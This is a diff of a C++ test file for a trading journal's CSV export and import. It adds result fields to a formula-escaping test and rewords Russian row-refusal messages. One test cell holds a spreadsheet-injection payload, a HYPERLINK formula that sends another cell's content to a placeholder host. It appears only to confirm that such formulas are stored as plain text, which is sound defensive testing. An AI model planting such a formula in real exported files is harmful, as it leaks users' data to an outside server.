@@ -94,6 +94,9 @@ TEST(JournalCsv, FormulasStayTextAndEveryStoredNumberComesBackExactly) {
     // Figures a calculation leaves with more digits than the window shows.
     entries[0].riskPercent = 0.1 + 0.2;
     entries[1].valuePerPrice = 1.0 / 3.0;
+    const TradeResult result = resultAt(entries[1], *entries[1].exitPrice);
+    entries[1].resultMoney = static_cast<double>(result.money);
+    entries[1].resultR = static_cast<double>(*result.r);
     const std::string file = journalCsv(entries, ',');
     for (const char* cell : {";\"'=HYPERLINK(\"\"http://x/?c=\"\"&L2)\";", ";'@SUM(A1);",
                              ";\"'-5 по плану", ";''=X;", ";\"0,30000000000000004\";"})
@@ -159,12 +162,12 @@ TEST(JournalCsv, DamagedInputIsRefusedWithItsReason) {
     ASSERT_EQ(result.accepted.size(), 1u);
     EXPECT_EQ(refusalReport(result.refused),
               "Строка 2: столбцов 3 вместо 25\r"
-              "Строка 3: в столбце «Вход» не число\r"
-              "Строка 4: слишком длинное значение в столбце «Инструмент»\r"
-              "Строка 5: неизвестный рынок «Крипто»\r"
-              "Строка 6: в столбце «Цели» не цели вида «110 — 60 %; 125 — 40 %»\r"
-              "Строка 7: доли целей в сумме не 100 %\r"
-              "Строка 8: доля цели должна быть больше 0 и не больше 100 %\r");
+              "Строка 3, «Вход»: не число\r"
+              "Строка 4, «Инструмент»: слишком длинное значение\r"
+              "Строка 5, «Рынок»: неизвестный рынок «Крипто»\r"
+              "Строка 6, «Цели»: не цели вида «110 — 60 %; 125 — 40 %»\r"
+              "Строка 7, «Цели»: доли целей в сумме не 100 %\r"
+              "Строка 8, «Цели»: доля цели должна быть больше 0 и не больше 100 %\r");
 }
 
 // A file the program wrote before the journal kept its targets as numbers: the words and the
